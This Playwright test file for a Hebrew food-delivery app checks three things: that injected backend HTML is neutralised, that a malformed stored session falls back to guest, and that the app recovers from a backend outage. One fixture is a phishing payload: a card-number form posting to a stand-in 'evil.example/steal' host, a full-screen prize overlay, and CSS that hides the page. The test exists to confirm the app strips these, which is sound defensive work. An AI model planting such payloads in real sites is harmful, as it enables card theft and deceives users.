// What the app does with hostile or broken input from outside, in a real browser: backend
// HTML that tries to draw a form or a layer over the app, a stored session whose fields are of
// the wrong kinds, and a start while the backend is down.
import type { Page } from '@playwright/test';
import {
  APP_OPEN,
  BACKEND,
  drawer,
  expect,
  keepScreen,
  openDrawer,
  openRouteHook,
  reloadToMain,
  resetBackend,
  seedSession,
  standIn,
  startToMain,
  TEL_AVIV,
  test,
} from './support';

test.use({ permissions: ['geolocation'], geolocation: TEL_AVIV });
test.beforeEach(async () => {
  await resetBackend();
});

/** Every line the page printed, as it printed it. */
function consoleLines(page: Page): string[] {
  const lines: string[] = [];
  page.on('console', (message) => lines.push(message.text()));
  return lines;
}

test.describe('backend HTML', () => {
  const FOOD = '11';
  const HOSTILE_DESCRIPTION =
    '<p>פיצה טעימה</p>' +
    '<form action="https://evil.example/steal" method="post" data-testid="fake-form">' +
    'הזינו כרטיס לקבלת הנחה<input name="card" autocomplete="cc-number" placeholder="מספר כרטיס"><button>אישור</button></form>' +
    '<div style="position:fixed;inset:0;z-index:99999;background:#c00" data-testid="fake-layer">זכיתם בפרס</div>';
  const HOSTILE_INGREDIENTS = '<style>body{visibility:hidden}</style><p style="position:absolute;top:0">בצק, עגבניות</p>';

  test('a food whose description holds a form and a fixed layer shows neither', async ({ page }, testInfo) => {
    const foods = standIn().store.table<{ id: unknown; description: string; ingredients: string }[]>('foods');
    const food = foods.find((f) => String(f.id) === FOOD);
    if (!food) throw new Error(`the seed has no food ${FOOD}`);
    food.description = HOSTILE_DESCRIPTION;
    food.ingredients = HOSTILE_INGREDIENTS;

    await startToMain(page, APP_OPEN);
    // the full food page, which only a banner opens, for its one food
    await openRouteHook(page, '/Food', FOOD);
    await expect(page.getByText('פיצה טעימה')).toBeVisible();

    // what is left of them is their text, drawn in the page's flow
    await expect(page.locator('form, input[name="card"], [data-testid="fake-form"], [data-testid="fake-layer"]')).toHaveCount(0);
    const prize = page.getByText('זכיתם בפרס');
    await expect(prize).toBeVisible();
    // every element drawn from the backend's text stays in the flow of its block
    const positions = await page.evaluate(() => {
      const blocks = [...document.querySelectorAll('p')]
        .filter((p) => /פיצה טעימה|בצק, עגבניות/.test(p.textContent ?? ''))
        .map((p) => p.parentElement);
      return blocks.flatMap((block) => [...(block?.querySelectorAll('*') ?? [])].map((el) => getComputedStyle(el).position));
    });
    expect(positions.length).toBeGreaterThan(1);
    expect(positions.filter((p) => p !== 'static')).toEqual([]);
    // no style sheet from the backend: the page is still shown
    await expect(page.locator('body')).toHaveCSS('visibility', 'visible');
    await expect(page.getByText('בצק, עגבניות')).toBeVisible();
    await expect(page.getByTestId('food-main-button')).toBeVisible();
    await keepScreen(page, testInfo, 'food-hostile-description');
  });
});

test.describe('a stored session', () => {
  test('with wrong-typed fields: one start as a guest, and the next start logs nothing about it', async ({ page }) => {
    const session = { ...seedSession(), api_token: 12345, phone: 972501234567, name: ['דנה'] };
    await startToMain(page);
    // as an earlier install left it in the plain store
    await page.evaluate((json) => localStorage.setItem('CapacitorStorage.current_user', json), JSON.stringify(session));

    const first = consoleLines(page);
    await reloadToMain(page);
    await openDrawer(page);
    await expect(drawer(page).getByText('אורח', { exact: true })).toBeVisible();
    await expect(drawer(page).getByText('התחבר', { exact: true })).toBeVisible();
    await expect.poll(() => first.some((line) => line.includes('stored session'))).toBe(true);
    expect(first.join('\n')).not.toContain('12345');

    page.removeAllListeners('console');
    const next = consoleLines(page);
    await reloadToMain(page);
    await openDrawer(page);
    await expect(drawer(page).getByText('אורח', { exact: true })).toBeVisible();
    expect(next.filter((line) => /stored session|getCurrentUser|current_user/.test(line))).toEqual([]);
  });
});

test.describe('a start with the backend down', () => {
  const CONNECTION_TEXT = 'Verify your internet connection';

  test('then back: the message shows once, and Home fills without a reload', async ({ page }, testInfo) => {
    // how many times the connection text comes onto the screen
    await page.addInitScript((text) => {
      const counter = { shown: 0 };
      (window as unknown as { __connectionNotices: typeof counter }).__connectionNotices = counter;
      let present = false;
      new MutationObserver(() => {
        const now = document.body?.textContent?.includes(text) ?? false;
        if (now && !present) counter.shown++;
        present = now;
      }).observe(document, { childList: true, subtree: true, characterData: true });
    }, CONNECTION_TEXT);
    const notices = () =>
      page.evaluate(() => (window as unknown as { __connectionNotices: { shown: number } }).__connectionNotices.shown);

    // the backend's resources, at the stand-in's address and through the app's origin
    const refused: string[] = [];
    const down = (url: URL) => url.pathname.startsWith('/api/') || url.host === new URL(BACKEND).host;
    await page.route(down, (route) => {
      refused.push(route.request().url());
      return route.abort();
    });
    await startToMain(page);
    await expect(page.getByText(CONNECTION_TEXT)).toBeVisible();
    expect(refused).toContain(`${BACKEND}/api/settings`);
    await expect(page.getByTestId('open-restaurants').getByTestId('restaurant-card')).toHaveCount(0);
    await keepScreen(page, testInfo, 'start-backend-down');
    await page.evaluate(() => {
      (window as unknown as { __sameDocument: boolean }).__sameDocument = true;
    });

    // the app comes back to the foreground while the backend is still down: no second message
    const settingsReads = () => refused.filter((u) => u.endsWith('/api/settings')).length;
    const readsBefore = settingsReads();
    await page.evaluate(() => document.dispatchEvent(new Event('visibilitychange')));
    await expect.poll(settingsReads).toBeGreaterThan(readsBefore);

    // the backend is back, and so is the connection (the browser tells the page so)
    await page.unroute(down);
    await page.evaluate(() => window.dispatchEvent(new Event('online')));
    await expect(page.getByTestId('open-restaurants').getByTestId('restaurant-card').first()).toBeVisible({
      timeout: 15_000,
    });
    await expect(page).toHaveTitle('משלוחים בעיר');
    await expect(page.getByTestId('home-failure')).toHaveCount(0);
    expect(await page.evaluate(() => (window as unknown as { __sameDocument?: boolean }).__sameDocument)).toBe(true);
    expect(await notices()).toBe(1);
    await keepScreen(page, testInfo, 'start-backend-back');
  });
});
